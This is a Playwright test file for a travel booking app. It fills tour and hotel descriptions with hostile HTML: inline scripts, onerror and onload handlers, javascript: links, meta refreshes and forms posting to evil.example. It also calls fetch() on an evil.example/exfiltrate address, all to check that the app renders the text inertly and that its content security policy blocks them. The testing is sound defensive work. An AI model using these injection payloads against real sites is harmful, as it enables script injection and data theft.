/*
 * Opens bookings whose texts are full of scripts, redirects and outside addresses, and checks that
 * nothing in them runs, leads away from the app or loads more than the images a description may
 * have. The signed-in tests patch the reservation before the app starts, begin collecting window
 * messages, walk to the screen that shows the text, and then check the messages, the requests
 * recorded by `watch` and the app page itself. The hostile scripts report by postMessage, so an
 * empty message list means they stayed silent. The last test needs no session and tries the page's
 * policy with elements it injects itself.
 */
import type { Locator, Page } from '@playwright/test';
import { appUrl, openApp, patchReservation } from './fixtures';
import { expectAppIntact, expect, test } from './helpers/battery/hostileFixture';
import { skipOnboardingOnNextLoad } from './helpers/session';

const PHONE = '79991234567';
const CODE = 'VT0000101';
const EVIL = 'http://evil.example';

/** Everything a description could try: scripts, handlers, a refresh, a form, outside styles and frames. */
const hostileHtml = (tag: string) => `
<meta http-equiv="refresh" content="0;url=${EVIL}/${tag}-refresh">
<link rel="stylesheet" href="${EVIL}/${tag}.css">
<style>@import url("${EVIL}/${tag}-import.css"); body { background: url("${EVIL}/${tag}-bg.png"); }</style>
<base href="${EVIL}/${tag}-base/">
<script>parent.postMessage("${tag}: script", "*"); top.location = "${EVIL}/${tag}-script";</script>
<img src="${EVIL}/${tag}.png" onerror="parent.postMessage('${tag}: onerror', '*')">
<svg onload="parent.postMessage('${tag}: svg', '*')"></svg>
<iframe src="${EVIL}/${tag}-frame"></iframe>
<a id="js-link" href="javascript:parent.postMessage('${tag}: link', '*')">Ссылка-${tag}</a>
<a id="away" href="${EVIL}/${tag}-link" target="_top">Наружу-${tag}</a>
<form action="${EVIL}/${tag}-form" method="post"><input name="q" value="1"><button id="send">Отправить-${tag}</button></form>
<p>Безопасный текст ${tag}</p>`;

/**
 * The last `.nav-page` is the screen in front. A locator is looked up again at each use, so a
 * stored `top(page)` means whichever screen is last at that moment, not the one it was made on.
 */
const top = (page: Page) => page.locator('.nav-page').last();

async function openBooking(page: Page): Promise<Locator> {
  await page.getByRole('tabpanel').locator('.booking-card').filter({ hasText: CODE }).getByText(CODE).click();
  const detail = top(page);
  await expect(detail.getByText(`Номер брони: ${CODE}`)).toBeVisible();
  return detail;
}

/**
 * Call it after the app has loaded, since a reload would drop the array, and before the hostile
 * text is opened, so that no early message is missed.
 */
async function listenForMessages(page: Page): Promise<void> {
  await page.evaluate(() => {
    const w = window as unknown as { __messages: unknown[] };
    w.__messages = [];
    window.addEventListener('message', (e) => w.__messages.push(e.data));
  });
}
const messages = (page: Page) => page.evaluate(() => (window as unknown as { __messages: unknown[] }).__messages);

test.describe('signed in', () => {
  test.use({ signedInAs: PHONE });

  test('a hostile tour description runs nothing, navigates nowhere and sends nothing away but image requests', async ({ page, watch }) => {
    await patchReservation(CODE, { webTourDescription: hostileHtml('description') });
    await openApp(page);
    await listenForMessages(page);
    const detail = await openBooking(page);
    await detail.getByText('Описание тура').click();
    const frame = top(page).frameLocator('iframe[title="Описание тура"]');
    await expect(frame.getByText('Безопасный текст description')).toBeVisible();

    // A reader taps everything in it.
    await frame.locator('#js-link').click();
    await frame.locator('#away').click();
    await frame.locator('#send').click();
    // Something that must not happen cannot be awaited, so a fixed pause gives late handlers and
    // requests time to show up before the lists are checked.
    await page.waitForTimeout(1500);

    expect(await messages(page)).toEqual([]);
    // Image requests are recorded in a list of their own, so this one must stay empty even when
    // the description's pictures were asked for.
    expect(watch.foreign).toEqual([]);
    // Pictures may come from any host; these are the description's own.
    expect(watch.images.every((u) => u.startsWith(`${EVIL}/description`))).toBe(true);
    await expectAppIntact(page, appUrl);
    // Still the description, still inside the app.
    await expect(frame.getByText('Безопасный текст description')).toBeVisible();
    await top(page).getByRole('button', { name: 'Назад' }).click();
    await expect(top(page).getByText(`Номер брони: ${CODE}`)).toBeVisible();
  });

  test('hostile hotel texts show as plain text and load or run nothing', async ({ page, watch }) => {
    // An empty patch changes nothing and answers the details as they are.
    const reservation = await patchReservation(CODE, {});
    const hotels = (reservation.hotelsDetails as Array<Record<string, unknown>>).map((h, i) => (i === 0
      ? { ...h, description: hostileHtml('hotel'), address: `<b>Адрес</b> ${hostileHtml('address')}` }
      : h));
    await patchReservation(CODE, { hotelsDetails: hotels });
    // The name goes into a RegExp below with its special characters escaped: `Hotel (5*)` becomes
    // `Hotel \(5\*\)` and is matched literally.
    const hotelName = String(hotels[0].name);

    await openApp(page);
    await listenForMessages(page);
    const detail = await openBooking(page);
    await detail.getByText('Информация по отелям').click();
    // The hotel's own button starts with its name; the tourists opener of its stay only mentions it.
    await detail.getByRole('button', { name: new RegExp(`^${hotelName.replace(/[.*+?^${}()|[\]\\]/g, '\\$&')}`) }).click();
    const hotel = top(page);
    await expect(hotel.getByRole('heading', { level: 1, name: hotelName })).toBeVisible();
    // The marker sentence is the last line of the hostile markup. Without seeing it, the checks
    // for absent elements would also pass on an empty screen.
    await expect(hotel.getByText(/Безопасный текст hotel/)).toBeVisible();
    await expect(hotel.getByText(/Безопасный текст address/)).toBeVisible();
    await page.waitForTimeout(1000);

    // None of the markup became part of the app's page.
    for (const selector of ['script', 'iframe', 'form', 'link[rel=stylesheet]', 'meta[http-equiv]', 'base', 'svg[onload]', '[onerror]', 'a[href^="javascript"]', `a[href^="${EVIL}"]`, `img[src^="${EVIL}"]`]) {
      // Only the hotel screen is searched, so the app's own scripts and styles elsewhere do not
      // count. The selector doubles as the message, so a failure names the element that got in.
      await expect(hotel.locator(selector), selector).toHaveCount(0);
    }
    // Even harmless formatting has to stay text: the address begins with a literal `<b>Адрес</b>`.
    await expect(hotel.locator('b', { hasText: 'Адрес' })).toHaveCount(0);
    expect(await messages(page)).toEqual([]);
    expect(watch.foreign).toEqual([]);
    expect(watch.images).toEqual([]);
    // The app did not even try to load from there: no refusal names the outside host. (A <base> in
    // the inert document the text is parsed in is refused too, but loads nothing.)
    expect(watch.refusals.filter((r) => r.includes('evil.example') && !/base URI/.test(r))).toEqual([]);
    await expectAppIntact(page, appUrl);
  });
});

test('the served app runs under its policy: an injected inline script, an outside fetch and an outside script are refused, an outside image is not', async ({ page, watch }) => {
  await skipOnboardingOnNextLoad(page);
  await page.goto('/');
  await expect(page.getByLabel('Номер телефона', { exact: true })).toBeVisible();
  // This fetch runs in the test process, so it reads the HTML as served, before any script could
  // alter it.
  const html = await (await fetch(appUrl)).text();
  expect(html).toMatch(/<meta http-equiv="Content-Security-Policy" content="[^"]*default-src 'self'/);

  // The function is run inside the page and cannot see the test's constants, so the address is
  // handed over as an argument.
  const outcome = await page.evaluate(async (evil) => {
    const s = document.createElement('script');
    s.textContent = 'window.__inline = 1';
    document.head.append(s);
    // Both outcomes become words, so a refusal is a result to compare and does not end the
    // evaluation with an error.
    const fetched = await fetch(`${evil}/exfiltrate`).then(() => 'sent', () => 'refused');
    const script = await new Promise<string>((resolve) => {
      const el = document.createElement('script');
      el.onload = () => resolve('ran');
      el.onerror = () => resolve('refused');
      el.src = `${evil}/tracker.js`;
      document.head.append(el);
    });
    await new Promise<void>((resolve) => {
      const i = new Image();
      // Load and error both resolve, because the request is cut and the image never loads; whether
      // it went out is read from `watch.images`.
      i.onload = i.onerror = () => resolve();
      i.src = `${evil}/pixel.png`;
    });
    return { inline: (window as unknown as { __inline?: number }).__inline ?? null, fetched, script };
  }, EVIL);
  expect(outcome).toEqual({ inline: null, fetched: 'refused', script: 'refused' });
  expect(watch.foreign).toEqual([]);
  // The image went out (and was cut here): the policy let it through.
  expect(watch.images).toEqual([`${EVIL}/pixel.png`]);
  // The inline script, the fetch and the outside script account for one refusal each. It is a
  // lower bound, so extra reports do not fail the test.
  expect(watch.refusals.length).toBeGreaterThanOrEqual(3);
  expect(watch.refusals.filter((r) => r.includes('pixel.png'))).toEqual([]);
});
